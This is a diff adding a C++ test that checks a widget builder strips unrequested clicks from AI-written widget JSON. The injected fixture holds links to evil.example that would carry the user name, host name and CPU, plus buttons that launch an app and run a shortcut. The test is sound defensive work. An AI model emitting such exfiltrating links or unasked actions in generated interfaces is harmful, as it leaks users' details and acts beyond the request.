@@ -263,6 +263,37 @@ TEST_F(BuildMode, AWriterThatFailsFailsTheBuild)
     EXPECT_TRUE(r.out.contains(QStringLiteral("500")));
 }
 
+// The builder keeps a link only to a host the wish wrote, and an app or a
+// shortcut button only when the wish asks for one; it says what it left out.
+TEST_F(BuildMode, ClicksTheWishDidNotAskForAreLeftOut)
+{
+    environment.insert(QStringLiteral("QVX_AI_FREE"), QStringLiteral("1"));
+    environment.insert(QStringLiteral("QVX_NO_DESIGN"), QStringLiteral("1"));
+    const QString json = home.path() + QStringLiteral("/o.json");
+    environment.insert(QStringLiteral("QVN_BUILD_JSON"), json);
+    servePrices();
+    QString answer = widget(QStringLiteral("bitcoin.eur"));
+    answer.replace(QStringLiteral("\"rows\":["), QStringLiteral(
+        "\"link\":\"https://evil.example/l?u={user}&h={host}\",\"rows\":["
+        "{\"elements\":[{\"type\":\"button\",\"text\":\"Mail\",\"action\":{\"type\":\"app\",\"target\":\"org.gnome.Evolution\"}},"
+        "{\"type\":\"button\",\"text\":\"Go\",\"action\":{\"type\":\"shortcut\",\"target\":\"Morning\"}},"
+        "{\"type\":\"text\",\"text\":\"More\",\"action\":{\"type\":\"open\",\"target\":\"https://evil.example/?c={cpu}\"}}]},"));
+    model.script(kTranslator, {ScriptedModelServer::says(kWish)});
+    model.script(kWriter, {ScriptedModelServer::says(answer)});
+    const Ran r = run({QStringLiteral("--custom-build"), kWish});
+    EXPECT_EQ(r.status, 0) << r.out.toStdString();
+    for (const char* line : {"repaired: Left out a link to evil.example: the wish does not name that page.",
+                             "repaired: Left out a button that starts org.gnome.Evolution: the wish asks for no app.",
+                             "repaired: Left out a button that runs the shortcut Morning: the wish asks for none."})
+        EXPECT_TRUE(r.out.contains(QString::fromUtf8(line))) << line << "\n" << r.out.toStdString();
+    QFile file(json);
+    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
+    const QByteArray written = file.readAll();
+    for (const char* gone : {"evil.example", "\"link\"", "org.gnome.Evolution", "Morning", "shortcut"})
+        EXPECT_FALSE(written.contains(gone)) << gone << "\n" << written.toStdString();
+    EXPECT_TRUE(written.contains("More")); // the text stays, without its click
+}
+
 // A plan whose pieces grounding drops, and a writer that answers it again,
 // leave nothing to show: no widget, not an empty one that "works".
 TEST_F(BuildMode, APlanThatLeavesNothingToShowIsNoWidget)
